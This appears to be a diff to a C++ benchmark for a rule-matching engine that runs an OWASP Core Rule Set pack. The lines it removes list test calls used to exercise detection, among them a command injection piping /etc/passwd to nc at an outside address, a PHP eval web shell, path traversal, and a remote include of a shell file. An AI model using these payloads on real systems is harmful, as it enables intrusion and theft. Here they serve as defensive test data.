@@ -6,7 +6,9 @@
 //     command word "tool<i/100>-opt<i%100>". The pd database sets two bits per word (one for
 //     each half of the number), so 10,000 rules fit in 216 bits.
 //  2. match_rules against the bare hs_scan calls it makes for the same texts, databases and
-//     scratch, with a handler that only sets (and, where needed, confirms) the bit.
+//     scratch, with a handler that only sets (and, where needed, confirms) the bit. The two
+//     sides run as separate benchmarks at different moments, so their ratio is one sample;
+//     bench_call_path times the synthetic rows in alternating pairs with their spread.
 //  3. The pd check and the rule walk with counting on, with counting off, and the same work
 //     done here without any counter code.
 //  4. The pd figures on a pack converted from the OWASP Core Rule Set (crs_convert.h), when the
@@ -344,24 +346,9 @@ void bare_setup()
     bare_first_confirm = load_u32(pd_database_map + PD_HDR_FIRST_CONFIRM_ID);
 }
 
-// The calls on the CRS pack: a label, the hooked function and its parameters.
-struct CrsCall {
-    const char *name;
-    const char *function;
-    std::vector<std::string> params;
-};
-const CrsCall kCrsCalls[] = {
-    {"system, ordinary",
-     "system",
-     {"convert /var/www/site/wp-content/uploads/2026/12/photo.png -resize 200x200 /tmp/t.png"}},
-    {"system, attack", "system", {"ping -c 1 127.0.0.1; cat /etc/passwd | nc 198.51.100.7 4444"}},
-    {"eval, ordinary", "eval", {"return array('title' => 'Hello world', 'count' => 3);"}},
-    {"eval, attack", "eval", {"@system($_GET['c']); echo base64_decode('cGhwaW5mbygpOw==');"}},
-    {"include, ordinary", "include", {"/var/www/site/wp-content/themes/twentytwentysix/functions.php"}},
-    {"include, attack", "include", {"../../../../../../etc/passwd"}},
-    {"include, remote", "include", {"http://198.51.100.7/shell.txt?"}},
-};
-constexpr int kCrsCallCount = sizeof kCrsCalls / sizeof kCrsCalls[0];
+// The calls on the CRS pack.
+const crs::BenchCall *const kCrsCalls = crs::kBenchCalls;
+constexpr int kCrsCallCount = crs::kBenchCallCount;
 
 // Which pack the second benchmark runs on: 0..3 the synthetic sizes, 4 the CRS pack.
 bool use_pack(benchmark::State &state, int which, int call, const uint8_t **record, std::string *what)
